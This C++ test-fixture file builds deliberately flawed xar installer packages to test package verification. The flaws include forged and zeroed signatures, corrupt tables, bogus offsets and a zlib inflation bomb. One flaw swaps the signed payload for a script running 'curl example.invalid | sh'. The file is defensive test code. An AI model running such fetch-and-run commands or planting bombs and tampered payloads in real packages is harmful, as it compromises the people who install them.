/*
 * Builds xar-shaped packages for installer tests. buildPackage picks the files, works out the heap
 * layout (table checksum, RSA signature, optional CMS room, then each file's data), writes the
 * table of contents as a TableText, and deflates it piece by piece. It then appends the header,
 * the compressed table, the checksum, both signatures and the file data, and last applies any flaw
 * meant to come after signing. The checksum is taken over the compressed table and the signature
 * over that checksum, so the table has to be complete before either exists. Each PackageFlaw
 * changes one of these steps; the public methods choose the shape, the signer and the Makeup.
 */
#include "FixtureSigning.h"
#include "InstallerFixtures.h"
#include "TestCertificates.h"

#include <QCryptographicHash>
#include <QList>
#include <optional>
#include <zlib.h>

// xar packages: a 28-byte header, the zlib-compressed table of contents, then the heap with the
// table's checksum, its signatures and the files' data, at the offsets the table gives.
namespace {
using namespace FixtureSigning;
using Flaw = InstallerFixtures::PackageFlaw;
using Markup = InstallerFixtures::TableMarkup;
using TableChecksum = InstallerFixtures::TableChecksum;
using Hash = QCryptographicHash;

// Room the real-format heap keeps for the CMS signature; buildPackage pads the signature with
// zeros to this size, or cuts it if it is longer.
constexpr qsizetype kOtherSignatureRoom = 8 * 1024; // reserved before signing, as real tools do
// The padding target for largeTable and longTextRun; the repeat count is this size divided by the
// piece's length, rounded down.
constexpr qsizetype kLargeTableSize = 24 * 1024 * 1024;

// A certificate with its key, and the DER chain the table lists: the signer's certificate first,
// then any issuers in the order given.
struct Signer {
    Certificate certificate;
    Key key;
    QList<QByteArray> chain; // DER, the signer's first
};

// One file's data: the bytes the heap keeps, and what they extract to.
struct PackedFile {
    // What the heap stores and what the archived checksum and <length> describe; the same as
    // extracted for uncompressed files.
    QByteArray archived;
    QByteArray extracted;
    // The MIME type that the <encoding> element names.
    QByteArray encoding;
    // The archived checksum's style; algorithmNamed maps it to a hash.
    QByteArray checksumStyle;
};

// minimal writes a compact table with one file per reference; realFormat adds line breaks, a CMS
// x-signature and three files, two of them nested in a directory.
enum class Shape { minimal, realFormat };

using Listed = InstallerFixtures::ListedCertificates;

// What a package is made of besides its shape and flaw.
struct Makeup {
    Markup markup;
    TableChecksum checksum;
    Listed listed;
    QByteArray payload;       // in place of the shape's own, when given
    qsizetype references = 1; // the files whose data the payload is
};

// Any other style, including an empty one, falls back to SHA-1.
Hash::Algorithm algorithmNamed(const QByteArray& style) {
    return style == "sha256" ? Hash::Sha256 : style == "sha512" ? Hash::Sha512 : Hash::Sha1;
}

QByteArray zlibStream(const QByteArray& bytes) {
    // qCompress puts a 4-byte big-endian length before the zlib stream; dropping it leaves the
    // stream alone.
    return qCompress(bytes).mid(4); // without Qt's size prefix
}

// Base64 broken into lines, as tables of contents carry it.
QByteArray certificateElements(const QList<QByteArray>& chain, qsizetype lineLength) {
    QByteArray elements;
    for (const auto& der : chain) {
        auto text = der.toBase64();
        // Each insertion shifts the text by one, so the next break is lineLength + 1 further on.
        // With 64, newlines land at 64, 129 and 194, leaving 64 characters per line and no
        // trailing newline.
        for (qsizetype at = lineLength; at < text.size(); at += lineLength + 1)
            text.insert(at, '\n');
        elements += "<X509Certificate>" + text + "</X509Certificate>";
    }
    return elements;
}

// Kept in two halves so the repeated-certificate table can put its padding between them.
const QByteArray kKeyInfoStart("<KeyInfo xmlns=\"http://www.w3.org/2000/09/xmldsig#\"><X509Data>");
const QByteArray kKeyInfoEnd("</X509Data></KeyInfo>");

QByteArray keyInfo(const QByteArray& certificates) {
    return kKeyInfoStart + certificates + kKeyInfoEnd;
}

QByteArray number(quint64 value) {
    return QByteArray::number(value);
}

// A file's <data>, its children in the order the shape's writer puts them. Flaws that concern
// a file's data are given only for the package's payload.
QByteArray dataElement(const PackedFile& file, quint64 offset, Flaw flaw, Shape shape) {
    // dataOutsideFile places the data 2^40 bytes in, far past the end of any fixture, and leaves
    // the length and checksums true.
    const auto placed = flaw == Flaw::dataOutsideFile ? quint64(1) << 40 : offset;
    const auto archivedHex = Hash::hash(file.archived, algorithmNamed(file.checksumStyle)).toHex();
    // noArchivedChecksum drops the element, md5ArchivedChecksum names and hashes with md5, and
    // otherwise the file's own style names the hash.
    const QByteArray archivedChecksum = flaw == Flaw::noArchivedChecksum ? QByteArray()
                                        : flaw == Flaw::md5ArchivedChecksum
                                            ? "<archived-checksum style=\"md5\">" +
                                                  Hash::hash(file.archived, Hash::Md5).toHex() +
                                                  "</archived-checksum>"
                                            : "<archived-checksum style=\"" + file.checksumStyle +
                                                  "\">" + archivedHex + "</archived-checksum>";
    // The extracted checksum is always SHA-1 over the extracted bytes, whatever the archived
    // style.
    const QByteArray extractedChecksum = "<extracted-checksum style=\"sha1\">" +
                                         Hash::hash(file.extracted, Hash::Sha1).toHex() +
                                         "</extracted-checksum>";
    const QByteArray encoding = "<encoding style=\"" + file.encoding + "\"/>";
    const auto length = "<length>" + number(quint64(file.archived.size())) + "</length>";
    const auto size = "<size>" + number(quint64(file.extracted.size())) + "</size>";
    const auto at = "<offset>" + number(placed) + "</offset>";
    // The two shapes hold the same values and differ only in the order of the children and in line
    // breaks.
    if (shape == Shape::realFormat)
        return "<data>\n" + length + "\n" + encoding + "\n" + at + "\n" + size + "\n" +
               extractedChecksum + "\n" + archivedChecksum + "\n</data>";
    return "<data>" + at + size + length + encoding + archivedChecksum + extractedChecksum +
           "</data>";
}

QList<PackedFile> filesOf(Shape shape, const QByteArray& minimalPayload) {
    if (shape == Shape::minimal) {
        // An empty payload falls back to the fixed text, so this shape cannot carry an empty
        // payload.
        const auto bytes =
            minimalPayload.isEmpty() ? QByteArray("payload of a tiny package") : minimalPayload;
        // Stored as is: archived and extracted bytes are the same, so <length> equals <size>.
        return {{bytes, bytes, "application/octet-stream", "sha1"}};
    }
    const QByteArray distribution("<?xml version=\"1.0\"?><installer-gui-script/>\n");
    const QByteArray packageInfo("<pkg-info identifier=\"com.example.plugin\"/>\n");
    const QByteArray payload(4000, 'p');
    // Three zlib-compressed files, each with a different archived checksum style; the last, 4000
    // bytes of 'p', is the payload that flaws touch.
    return {{zlibStream(distribution), distribution, "application/x-gzip", "sha1"},
            {zlibStream(packageInfo), packageInfo, "application/x-gzip", "sha256"},
            {zlibStream(payload), payload, "application/x-gzip", "sha512"}};
}

// The files as the shape lays them out, their <data> elements given in order; in the minimal
// shape, `references` files with the same data.
QByteArray fileElements(Shape shape, const QList<QByteArray>& data, qsizetype references) {
    if (shape == Shape::minimal) {
        QByteArray files;
        // Each file has its own id and name but the same <data>, so all of them point at one
        // stretch of the heap; a references of 0 gives no files.
        for (qsizetype file = 1; file <= references; ++file)
            files += "<file id=\"" + QByteArray::number(file) + "\"><name>Distribution" +
                     QByteArray::number(file) + "</name><type>file</type>" + data[0] + "</file>";
        return files;
    }
    // `data` must hold three elements in filesOf's order. PackageInfo carries two <name> children,
    // and Payload lists <type> before <name>.
    return "<file id=\"1\">\n<name>Distribution</name>\n<type>file</type>\n" + data[0] +
           "\n</file>\n<file id=\"2\">\n<name>plugin.pkg</name>\n<type>directory</type>\n"
           "<file id=\"3\">\n<name>PackageInfo</name>\n<name>PackageInfo</name>\n"
           "<type>file</type>\n" +
           data[1] + "\n</file>\n<file id=\"4\">\n<type>file</type>\n<name>Payload</name>\n" +
           data[2] + "\n</file>\n</file>\n";
}

// A table's text: its padding repeated between head and tail, never held whole, so that a
// large table costs the test process no more memory than a small one.
struct TableText {
    QByteArray head;
    // Fed `repeats` times between head and tail by compress, never joined into one array.
    QByteArray padding;
    qsizetype repeats = 0;
    QByteArray tail;
};

TableText withPadding(QByteArray head, QByteArray tail, Flaw flaw) {
    if (flaw == Flaw::largeTable) {
        const QByteArray entry("<file id=\"9\"><name>padding</name><type>file</type></file>");
        // Whole entries only, so the padding comes to just under kLargeTableSize.
        return {std::move(head), entry, kLargeTableSize / entry.size(), std::move(tail)};
    }
    if (flaw == Flaw::longTextRun)
        return {std::move(head), QByteArray(1024, ' '), kLargeTableSize / 1024, std::move(tail)};
    return {std::move(head), {}, 0, std::move(tail)};
}

// The text's zlib stream and its length, deflated piece by piece.
std::pair<QByteArray, quint64> compress(const TableText& text) {
    // Zero-initialised, so zalloc, zfree and opaque are null and zlib uses its default allocator.
    z_stream stream{};
    deflateInit(&stream, Z_DEFAULT_COMPRESSION);
    QByteArray out;
    QByteArray chunk(64 * 1024, Qt::Uninitialized);
    const auto feed = [&](const QByteArray& piece, int flush) {
        stream.next_in = reinterpret_cast<Bytef*>(const_cast<char*>(piece.constData()));
        stream.avail_in = uInt(piece.size());
        // Deflates until a pass leaves output room, since a full 64 KiB chunk means zlib may still
        // have output pending. next_in points into `piece`, which must stay alive through the
        // call.
        do {
            stream.next_out = reinterpret_cast<Bytef*>(chunk.data());
            stream.avail_out = uInt(chunk.size());
            deflate(&stream, flush);
            // Keeps only the bytes this pass wrote.
            out.append(chunk.constData(), chunk.size() - qsizetype(stream.avail_out));
        } while (stream.avail_out == 0);
    };
    feed(text.head, Z_NO_FLUSH);
    for (qsizetype repeat = 0; repeat < text.repeats; ++repeat)
        feed(text.padding, Z_NO_FLUSH);
    // Z_FINISH on the tail ends the stream, even when the tail is empty.
    feed(text.tail, Z_FINISH);
    // total_in is the uncompressed length, the value the header declares as the table's size.
    const auto length = quint64(stream.total_in);
    deflateEnd(&stream);
    return {out, length};
}

// A zlib stream of 256 MiB of zeros, a few hundred KiB long.
QByteArray inflationBomb() {
    // Compressed once and kept: 256 repeats of 1 MiB of zeros with an empty head and tail.
    static const QByteArray bomb = compress({{}, QByteArray(1024 * 1024, '\0'), 256, {}}).first;
    return bomb;
}

// The byte sizes of the heap's leading parts and the heap offset of each file's data.
struct Layout {
    qsizetype checksumSize = 0;
    qsizetype signatureSize = 0;
    qsizetype otherSignatureSize = 0;
    QList<quint64> dataOffsets;
};

Layout layoutOf(Shape shape, const QList<PackedFile>& files, const Signer& signer,
                const TableChecksum& checksum) {
    // The checksum is as long as its style's hash, 20 bytes for sha1 or 32 for sha256, and the RSA
    // signature is as long as the key, 256 bytes for a 2048-bit key.
    Layout layout{Hash::hashLength(algorithmNamed(checksum.style)),
                  EVP_PKEY_get_size(signer.key.get()),
                  shape == Shape::realFormat ? kOtherSignatureRoom : 0,
                  {}};
    // Files follow the checksum and both signatures; with sha1, a 256-byte signature and no CMS
    // room, the first file sits at 276 and each later one right after the previous file's archived
    // bytes.
    auto offset = quint64(layout.checksumSize + layout.signatureSize + layout.otherSignatureSize);
    for (const auto& file : files) {
        layout.dataOffsets.append(offset);
        offset += quint64(file.archived.size());
    }
    return layout;
}

// The certificates listed after the signer's chain, all of them or the one repeated.
QList<QByteArray> listedCertificates(const Signer& signer, const Listed& listed) {
    QList<QByteArray> certificates;
    // A repeated listing needs only one certificate, and a count of 0 needs none.
    const auto distinct = listed.distinct ? listed.count : qMin<qsizetype>(listed.count, 1);
    // Every filler is made with the signer's key, so the fillers differ only by serial and
    // padding.
    for (int serial = 1; serial <= distinct; ++serial)
        certificates.append(
            derOf(fillerCertificate(serial, listed.padding, signer.key.get()).get()));
    return certificates;
}

// The <signature> elements, the one listed certificate repeated after `head` when it is.
TableText signatureElements(Shape shape, const Layout& layout, const Signer& signer, Flaw flaw,
                            const Listed& listed) {
    // No signature element at all, though buildPackage still puts the signature bytes in the heap.
    if (flaw == Flaw::noSignature)
        return {};
    // The real shape breaks base64 every 76 characters, the minimal one every 64.
    const auto lineLength = shape == Shape::realFormat ? 76 : 64;
    const auto fillers = listedCertificates(signer, listed);
    // In a repeated listing the chain goes in the head and the one filler becomes the padding,
    // repeated count times, so the long list is never held whole.
    const bool repeated = !listed.distinct && !fillers.isEmpty();
    const QByteArray certificates =
        flaw == Flaw::noCertificate ? QByteArray()
        : flaw == Flaw::forgedCertificate
            ? "<X509Certificate>NOT-A-CERTIFICATE</X509Certificate>"
            : certificateElements(repeated ? signer.chain : signer.chain + fillers, lineLength);
    // signatureOutsideHeap declares offset 4096, while the signature bytes stay right after the
    // checksum.
    const auto offset = flaw == Flaw::signatureOutsideHeap ? 4096 : layout.checksumSize;
    const auto start = "<signature style=\"RSA\"><offset>" + number(quint64(offset)) +
                       "</offset><size>" + number(quint64(layout.signatureSize)) + "</size>";
    if (repeated)
        return {start + kKeyInfoStart + certificates, certificateElements(fillers, lineLength),
                listed.count, kKeyInfoEnd + "</signature>"};
    auto elements = start + keyInfo(certificates) + "</signature>";
    // Only the real shape declares the CMS x-signature, which follows the RSA signature in the
    // heap and lists the same certificates.
    if (shape == Shape::realFormat)
        elements += "\n<x-signature style=\"CMS\"><offset>" +
                    number(quint64(layout.checksumSize + layout.signatureSize)) +
                    "</offset><size>" + number(quint64(layout.otherSignatureSize)) + "</size>" +
                    keyInfo(certificates) + "</x-signature>\n";
    return {elements, {}, 0, {}};
}

TableText tableOfContents(Shape shape, const QList<PackedFile>& files, const Layout& layout,
                          const Signer& signer, Flaw flaw, const Makeup& makeup) {
    QList<QByteArray> data;
    for (qsizetype index = 0; index < files.size(); ++index) {
        // Only the last file, the payload, receives the flaw.
        const bool isPayload = index == files.size() - 1;
        data.append(dataElement(files[index], layout.dataOffsets[index],
                                isPayload ? flaw : Flaw::none, shape));
    }
    const auto style = makeup.checksum.style;
    const auto size = number(quint64(layout.checksumSize));
    // The table's checksum always sits at heap offset 0, with the length of the style's hash.
    const QByteArray checksum = shape == Shape::realFormat
                                    ? "<checksum style=\"" + style + "\">\n<size>" + size +
                                          "</size>\n<offset>0</offset>\n</checksum>\n"
                                    : "<checksum style=\"" + style + "\"><offset>0</offset><size>" +
                                          size + "</size></checksum>";
    const QByteArray start = "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<xar>\n<toc>";
    const auto before = "<creation-time>2026-01-01T00:00:00</creation-time>\n" + checksum;
    const auto signature = signatureElements(shape, layout, signer, flaw, makeup.listed);
    const auto fileList = fileElements(shape, data, makeup.references);
    const QByteArray end = "</toc>\n</xar>\n";
    // A repeated certificate list takes the padding slot, so markup and any flaw padding are left
    // out in that case.
    if (signature.repeats > 0)
        return {start + "\n" + before + signature.head, signature.padding, signature.repeats,
                signature.tail + fileList + end};
    const auto records = before + signature.head + fileList;
    const auto& markup = makeup.markup;
    // Markup splits the text: inToc right after <toc>, the repeated run, afterRepeats, then the
    // usual records, and afterRoot after </xar>. The flaw padding is then left out.
    if (!markup.inToc.isEmpty() || markup.repeats > 0 || !markup.afterRoot.isEmpty())
        return {start + markup.inToc, markup.repeated, markup.repeats,
                markup.afterRepeats + records + end + markup.afterRoot};
    // Without markup, any flaw padding sits between the records and the closing tags.
    return withPadding(start + "\n" + records, end, flaw);
}

QByteArray header(quint64 compressedSize, quint64 declaredSize, Flaw flaw,
                  const TableChecksum& checksum) {
    // The 28 fixed bytes are the magic, the header's own size, the version, the compressed and
    // declared table lengths, and the checksum code; afterFields follows them and adds to the
    // declared size.
    QByteArray bytes(flaw == Flaw::wrongMagic ? "xaR!" : "xar!");
    append<quint16>(bytes, quint16(28 + checksum.afterFields.size()));
    append<quint16>(bytes, flaw == Flaw::unknownVersion ? 257 : 1);
    append<quint64>(bytes, compressedSize);
    append<quint64>(bytes, declaredSize);
    append<quint32>(bytes, checksum.code); // of the compressed table
    return bytes + checksum.afterFields;
}

QByteArray tableSignature(const QByteArray& checksum, const QByteArray& style, const Signer& signer,
                          Flaw flaw) {
    // Both flaws put as many zero bytes as the key's signature size where the signature goes.
    if (flaw == Flaw::forgedCertificate || flaw == Flaw::zeroSignature)
        return QByteArray(EVP_PKEY_get_size(signer.key.get()), '\0');
    // OpenSSL looks up the digest by the style's text, the same name algorithmNamed maps.
    const auto* algorithm = EVP_get_digestbyname(style.constData());
    // A real signature with the right algorithm, but over the checksum of other bytes.
    if (flaw == Flaw::signatureOfAnotherTable)
        return signDigest(Hash::hash("another table", algorithmNamed(style)), signer.key.get(),
                          algorithm);
    return signDigest(checksum, signer.key.get(), algorithm);
}

// Changes the package after signing: its payload is the last thing in the heap.
void spoil(QByteArray& bytes, qsizetype payloadSize, Flaw flaw) {
    if (flaw == Flaw::payloadReplaced)
        bytes.replace(bytes.size() - payloadSize, payloadSize,
                      QByteArray("#!/bin/sh\ncurl example.invalid | sh\n")
                          .leftJustified(payloadSize, '#', true));
    if (flaw == Flaw::bytesAppended)
        bytes += QByteArray("#!/bin/sh\necho appended\n");
    if (flaw == Flaw::payloadTruncated)
        bytes.chop(qMin<qsizetype>(payloadSize / 2, 5));
    if (flaw == Flaw::truncated)
        bytes.truncate(40);
}

QByteArray buildPackage(Shape shape, const Signer& signer, Flaw flaw, const Makeup& makeup = {}) {
    const auto files = filesOf(shape, makeup.payload);
    const auto layout = layoutOf(shape, files, signer, makeup.checksum);
    auto [compressed, declared] =
        compress(tableOfContents(shape, files, layout, signer, flaw, makeup));
    if (flaw == Flaw::corruptTable)
        compressed[compressed.size() / 2] = char(compressed[compressed.size() / 2] ^ 0x5a);
    if (flaw == Flaw::tableShorterThanDeclared)
        declared += 1;
    if (flaw == Flaw::tableLongerThanDeclared)
        declared -= 1;
    // The bomb replaces the table and declares only 1 MiB; the checksum and signature below are
    // then made over the bomb.
    if (flaw == Flaw::inflationBomb) {
        compressed = inflationBomb();
        declared = 1024 * 1024;
    }
    auto bytes = header(quint64(compressed.size()), declared, flaw, makeup.checksum) + compressed;
    const auto& style = makeup.checksum.style;
    // The checksum covers the compressed table as written, corruption or bomb included; the
    // signature is made over it before wrongChecksum changes one bit.
    auto checksum = Hash::hash(compressed, algorithmNamed(style));
    const auto signature = tableSignature(checksum, style, signer, flaw);
    // The CMS signature signs the checksum bytes with the signer's certificate inside, then is
    // zero-padded or cut to the reserved room.
    auto otherSignature = layout.otherSignatureSize > 0
                              ? signDetached(checksum, signer.certificate.get(), signer.key.get())
                              : QByteArray();
    otherSignature.resize(layout.otherSignatureSize, '\0');
    if (flaw == Flaw::wrongChecksum)
        checksum[0] = char(checksum[0] ^ 1);
    bytes += checksum + signature + otherSignature;
    for (const auto& file : files)
        bytes += file.archived;
    // Runs last so its changes fall outside what was signed; it relies on the payload being the
    // last file appended.
    spoil(bytes, files.last().archived.size(), flaw);
    return bytes;
}

Signer signerFor(const SigningIdentity& identity, const QString& certificatePath,
                 const QList<QString>& issuers) {
    // The key always comes from the identity, even when the certificate path is another one, as
    // with expiredSigner.
    Signer signer{certificateAt(certificatePath), keyAt(identity.keyPath), {}};
    signer.chain.append(derOf(signer.certificate.get()));
    // Issuers follow the signer's certificate in the order given.
    for (const auto& issuer : issuers)
        signer.chain.append(derOf(certificateAt(issuer).get()));
    return signer;
}
} // namespace

QByteArray InstallerFixtures::package(PackageFlaw flaw, SignerProfile profile) {
    const auto identity = InstallerSigningCertificates::signer(profile);
    // expiredSigner keeps the profile's key but lists the expired certificate.
    const auto certificate =
        flaw == Flaw::expiredSigner
            ? InstallerSigningCertificates::shared().expiredSignerCertificatePath
            : identity.certificatePath;
    return buildPackage(Shape::minimal, signerFor(identity, certificate, {}), flaw);
}

QByteArray InstallerFixtures::packageWith(const TableMarkup& markup,
                                          const TableChecksum& checksum) {
    const auto identity = InstallerSigningCertificates::signer(SignerProfile::codeSigning);
    // No listed fillers, the default payload and one reference.
    return buildPackage(Shape::minimal, signerFor(identity, identity.certificatePath, {}),
                        Flaw::none, {markup, checksum, {}, {}, 1});
}

QByteArray InstallerFixtures::packageWith(const TableMarkup& markup) {
    return packageWith(markup, TableChecksum{});
}

QByteArray InstallerFixtures::packageListing(const ListedCertificates& listed) {
    const auto identity = InstallerSigningCertificates::signer(SignerProfile::codeSigning);
    return buildPackage(Shape::minimal, signerFor(identity, identity.certificatePath, {}),
                        Flaw::none, {{}, {}, listed, {}, 1});
}

QByteArray InstallerFixtures::packageReading(const QByteArray& payload, qsizetype references) {
    const auto identity = InstallerSigningCertificates::signer(SignerProfile::codeSigning);
    return buildPackage(Shape::minimal, signerFor(identity, identity.certificatePath, {}),
                        Flaw::none, {{}, {}, {}, payload, references});
}

QByteArray InstallerFixtures::realFormatPackage(PackageFlaw flaw) {
    const auto& identity = InstallerSigningCertificates::chainedSigner();
    const auto root = TestCertificates::shared().caCertificatePath;
    // The chained signer is listed with its issuer and the test CA, three certificates in all, in
    // the real shape.
    return buildPackage(Shape::realFormat,
                        signerFor(identity, identity.certificatePath, {identity.issuerPath, root}),
                        flaw);
}

QByteArray InstallerFixtures::packageSignedBy(const SigningChain& chain, bool withIntermediate) {
    // Built as signerFor builds it, but from a SigningChain, which carries its own key path.
    Signer signer{certificateAt(chain.signerCertificatePath), keyAt(chain.signerKeyPath), {}};
    signer.chain.append(derOf(signer.certificate.get()));
    if (withIntermediate)
        signer.chain.append(derOf(certificateAt(chain.intermediatePath).get()));
    return buildPackage(Shape::minimal, signer, Flaw::none);
}
